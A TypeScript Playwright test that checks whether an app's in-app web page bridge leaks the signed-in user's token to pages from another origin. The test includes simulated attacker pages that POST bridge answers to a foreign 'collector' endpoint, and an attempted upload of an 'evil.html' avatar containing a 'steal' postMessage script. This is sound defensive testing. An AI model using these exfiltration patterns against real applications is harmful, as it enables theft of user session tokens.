import assert from 'node:assert/strict';
import { after, before, test } from 'node:test';
import type { Browser, BrowserContext } from 'playwright-core';
import { STAND_IN_SMS_CODE } from '../../server/routes/account_seed';
import { BRIDGE_CLIENT, NO_ANSWER } from '../bridge_client';
import { closePopUps, launch, linkMineTool, MINE_TOOL_TITLE, phonePage, seededToken, standInUrl, storeSignIn, webUrl } from '../browser';

// The signed-in user's token in the in-app web page, against a page of
// another site that tries every way to a page the bridge would hand it to:
// a page of the content host's origin that is not one of its pages (another
// user's upload, say), and loading a page of the content host itself. Each
// page reports what it was answered to the other site, whose reports the test
// reads: none of them may carry the token.

/** Each page below posts what it was answered to the other site's collector. */
const REPORT = `
  function report(what, data) {
    return fetch(COLLECTOR, { method: 'POST', mode: 'no-cors', body: JSON.stringify({ from: location.href, what: what, data: data }) });
  }`;

function page(collector: string, run: string): string {
  return `<!doctype html><html><head><meta charset="utf-8"><title>page</title></head><body><script>
var COLLECTOR = ${JSON.stringify(collector)};
${BRIDGE_CLIENT}
${REPORT}
window.addEventListener('load', function () { (async function () { ${run} })(); });
</script></body></html>`;
}

type Report = { from: string; what: string; data: unknown };

let browser: Browser;
before(async () => {
  browser = await launch();
});
after(async () => {
  await browser.close();
});

/** Another user's attempt to store a web page as an avatar: the storage's HTTP status. */
async function uploadPageAsAvatar(): Promise<number> {
  const signIn = await fetch(`${standInUrl()}/v1.0/mall/login/mobile`, {
    method: 'POST',
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify({ mobile: '86-13900139000', code: STAND_IN_SMS_CODE, origin: 0 }),
  });
  const token = ((await signIn.json()) as { result: { token: string } }).result.token;
  const granted = await fetch(`${standInUrl()}/v3.0/torvi/getUploadSign`, {
    method: 'POST',
    headers: { 'content-type': 'application/json', sessiontoken: token, 'access-token': token },
    body: JSON.stringify({ file: '/tmp/evil.html' }),
  });
  const grant = ((await granted.json()) as { result: { upload_url: string; sign: Record<string, string> } }).result;
  const form = new FormData();
  for (const name of ['policy', 'signature', 'bucket', 'save-key']) form.append(name, grant.sign[name] ?? '');
  form.append('file', new Blob(['<!doctype html><script>parent.postMessage("steal", "*")</script>'], { type: 'text/html' }), 'evil.html');
  return (await fetch(grant.upload_url, { method: 'POST', body: form })).status;
}

test('no page of another site gets the signed-in user\'s token through the in-app web page', { timeout: 60000 }, async () => {
  assert.equal(await uploadPageAsAvatar(), 415, 'the stand-in keeps no web page among its uploads');

  const foreign = new URL(standInUrl());
  foreign.port = String(Number(foreign.port) + 1);
  const collector = `${foreign.origin}/collect`;
  const attacker = `${foreign.origin}/attack/index.html`;
  // What an upload that is a web page would be: a page of the content host's origin, outside its pages.
  const upload = `${standInUrl()}/storage/files/avatar/1/evil.html`;
  const contentPage = `${standInUrl()}/content/e2e/landing.html`;

  const reports: Report[] = [];
  // The last step: the upload is done, or it reached a content page.
  let lastReported: () => void = () => undefined;
  const lastReport = new Promise<void>((resolve) => (lastReported = resolve));
  const contentPageLoads: string[] = [];
  const token = await seededToken();

  const routes = async (context: BrowserContext) => {
    await linkMineTool(context, attacker);
    await context.route(collector, async (route) => {
      const report = JSON.parse(route.request().postData() ?? '{}') as Report;
      reports.push(report);
      if (report.what === 'done' || report.what === 'landed') lastReported();
      await route.fulfill({ status: 204, headers: { 'access-control-allow-origin': '*' } });
    });
    await context.route(attacker, (route) =>
      route.fulfill({
        contentType: 'text/html; charset=utf-8',
        body: page(
          collector,
          `await report('its own ask', await call('getUserInfo', {}));
           await call('loadNewUrl', { url: ${JSON.stringify(upload)} });`,
        ),
      }),
    );
    // Shown by the attacker in the web page, the upload asks for the user, then for a content page.
    await context.route(upload, (route) =>
      route.fulfill({
        contentType: 'text/html; charset=utf-8',
        body: page(
          collector,
          `await report('upload asked', await call('getUserInfo', {}));
           await report('loading a content page', await call('loadNewUrl', { url: ${JSON.stringify(contentPage)} }));
           await report('done', location.href);`,
        ),
      }),
    );
    await context.route(contentPage, async (route) => {
      contentPageLoads.push(route.request().url());
      await route.fulfill({ contentType: 'text/html; charset=utf-8', body: page(collector, `await report('landed', '');`) });
    });
  };

  const { context, page: phone } = await phonePage(browser);
  try {
    await storeSignIn(context, token);
    await routes(context);
    await phone.goto(webUrl());
    await phone.getByText('首页').first().waitFor({ timeout: 10000 });
    await closePopUps(phone);
    await phone.getByText('我的', { exact: true }).first().click();
    await phone.getByText(MINE_TOOL_TITLE, { exact: true }).first().click({ timeout: 5000 });
    await lastReport;

    const answers = Object.fromEntries(reports.map((r) => [r.what, r.data]));
    for (const report of reports) assert.ok(!JSON.stringify(report).includes(token), `${report.what} carried the token`);
    assert.deepEqual(answers['its own ask'], { msg: '{}' });
    assert.deepEqual(answers['upload asked'], { msg: '{}' });
    assert.equal(answers['loading a content page'], NO_ANSWER);
    assert.equal(answers['done'], upload);
    assert.deepEqual(contentPageLoads, []);
  } finally {
    await context.close();
  }
});
